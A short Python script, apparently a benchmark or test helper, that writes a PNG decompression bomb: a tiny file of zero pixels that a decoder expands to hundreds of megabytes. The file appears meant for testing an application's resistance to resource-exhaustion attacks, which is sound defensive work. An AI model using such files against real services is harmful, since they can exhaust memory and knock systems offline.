#!/usr/bin/env python3
"""Writes a decompression bomb: a grey PNG of side x side black pixels, about side^2 / 1000 bytes
on disk that a decoder unpacks into side^2 bytes or more.
    bench/app/bomb.py <file> [side=16000]"""
import struct
import sys
import zlib


def chunk(kind, data):
    return struct.pack(">I", len(data)) + kind + data + struct.pack(">I", zlib.crc32(kind + data) & 0xFFFFFFFF)


def main():
    path = sys.argv[1]
    side = int(sys.argv[2]) if len(sys.argv) > 2 else 16000
    compressor = zlib.compressobj(9)
    row = bytes(1 + side)  # filter byte 0 and the row's pixels
    data = bytearray()
    for _ in range(side):
        data += compressor.compress(row)
    data += compressor.flush()
    with open(path, "wb") as out:
        out.write(b"\x89PNG\r\n\x1a\n")
        out.write(chunk(b"IHDR", struct.pack(">IIBBBBB", side, side, 8, 0, 0, 0, 0)))
        out.write(chunk(b"IDAT", bytes(data)))
        out.write(chunk(b"IEND", b""))


main()
